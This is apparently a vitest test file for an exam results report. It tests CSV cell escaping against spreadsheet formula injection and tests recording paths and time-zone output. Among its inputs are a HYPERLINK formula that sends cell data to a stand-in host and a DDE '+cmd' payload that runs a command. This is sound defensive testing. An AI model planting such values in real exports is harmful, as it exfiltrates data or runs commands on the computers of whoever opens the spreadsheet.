import { describe, expect, it } from 'vitest';
import type { ResultRow } from '../store/queries/exam_tables';
import { csvCell, receivedResultsText } from './results_report';

function row(overrides: Partial<ResultRow>): ResultRow {
  return {
    registration_id: 'S-1',
    name: null,
    class_id: 'C1',
    student_id: 1,
    total_questions: 12,
    total_answers: 12,
    score: 20,
    attempt_datetime: '2026-05-02 09:15:00',
    received_at: '2026-05-02T07:16:00.000Z',
    recording_file: null,
    recording_size: null,
    recording_sha256: null,
    received_again: 0,
    last_received_again_at: null,
    max_score: 24,
    implausible: null,
    received_after_close: 0,
    brought_by: null,
    ...overrides,
  };
}

describe('csvCell', () => {
  it.each([
    ['a tab before a formula', '\t=1+2', "'\t=1+2"],
    ['a carriage return before a formula', '\r=1+2', `"'\r=1+2"`],
    ['a comma and quotes', 'Owusu, "Ama"', '"Owusu, ""Ama"""'],
    ['a name beyond ASCII', 'Søren Ås', 'Søren Ås'],
    ['a formula', '=HYPERLINK("http://x.example/?"&A1,"click")', `"'=HYPERLINK(""http://x.example/?""&A1,""click"")"`],
    ['a command after +', "+cmd|' /C calc'!A0", `'+cmd|' /C calc'!A0`],
    ['a sum after -', '-2+3', `'-2+3`],
    ['a function after @', '@SUM(1+1)', `'@SUM(1+1)`],
    ['a sign inside a name', 'Ama Owusu-Ansah = top', 'Ama Owusu-Ansah = top'],
    ['a plain negative number', '-12', '-12'],
  ])('writes %s so that a spreadsheet reads it as the text it is', (_case, raw, expected) => {
    expect(csvCell(raw)).toBe(expected);
  });
});

describe('receivedResultsText', () => {
  it('names each recording by its path in the recordings folder and the time it came in the school zone', () => {
    const text = receivedResultsText([row({ recording_file: 'student-1-20260502T071600-0a1b2c3d.mp3', recording_size: 3 }), row({ registration_id: 'S-2' })], {
      recordingsDir: '/srv/shared/recordings',
      timeZone: 'Asia/Kathmandu',
    });
    const [header, , first, second] = text.split('\n');
    const at = (title: string) => header!.indexOf(title);
    expect(first!.slice(at('recording')).split(/\s{2,}/)[0]).toBe('/srv/shared/recordings/student-1-20260502T071600-0a1b2c3d.mp3');
    expect(first!.slice(at('received_at'), at('recording')).trim()).toBe('2026-05-02 13:01:00 +05:45');
    expect(second!.slice(at('recording')).split(/\s{2,}/)[0]).toBe('-');
  });
});
